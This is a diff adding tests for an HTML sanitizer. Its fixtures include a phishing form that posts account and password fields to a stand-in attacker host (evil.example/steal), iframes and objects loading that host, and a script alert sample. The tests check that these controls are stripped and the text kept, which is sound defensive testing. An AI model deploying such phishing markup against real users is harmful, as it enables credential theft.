@@ -142,6 +142,42 @@ describe('sanitizeHtml', () => {
     expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
   })
 
+  const CONTROLS = 'form, input, button, select, option, textarea, iframe, object, embed'
+  it.each([
+    [
+      'a phishing form',
+      '<form action="https://evil.example/steal" method="post"><p>帳號驗證</p><input name="sAccount">' +
+        '<select name="bank"><option>台灣銀行</option></select><textarea name="note"></textarea>' +
+        '<button type="submit">送出</button></form>',
+      ['帳號驗證', '送出'],
+    ],
+    [
+      'a password input',
+      '<p>請輸入密碼 <input type="password" name="sPasswd" placeholder="密碼"></p>',
+      ['請輸入密碼'],
+    ],
+    [
+      'an embedded page',
+      '<iframe src="https://evil.example/login"></iframe><object data="https://evil.example/x"></object><p>內文</p>',
+      ['內文'],
+    ],
+  ])('strips the controls of %s and keeps its words', (_name, payload, words) => {
+    const box = parse(payload)
+    expect(box.querySelectorAll(CONTROLS)).toHaveLength(0)
+    for (const word of words) expect(box.textContent).toContain(word)
+  })
+
+  it('keeps a styled paragraph with its link and picture', () => {
+    const box = parse(
+      '<p style="color: #f3c969; text-align: center"><b>首存</b> <a href="https://example.com/a">活動</a>' +
+        '<img src="https://cdn.example/a.png" alt="a"></p>',
+    )
+    expect(box.querySelector('p[style] > b')).not.toBeNull()
+    expect(box.querySelector('p')?.getAttribute('style')).toContain('text-align: center')
+    expect(box.querySelector('a[href="https://example.com/a"]')).not.toBeNull()
+    expect(box.querySelector('img[src="https://cdn.example/a.png"]')).not.toBeNull()
+  })
+
   it('keeps the text of what it removes as text, never as markup', () => {
     const box = parse('<p>前<script>alert(1)</script>後</p>')
     expect(box.textContent).toBe('前後')
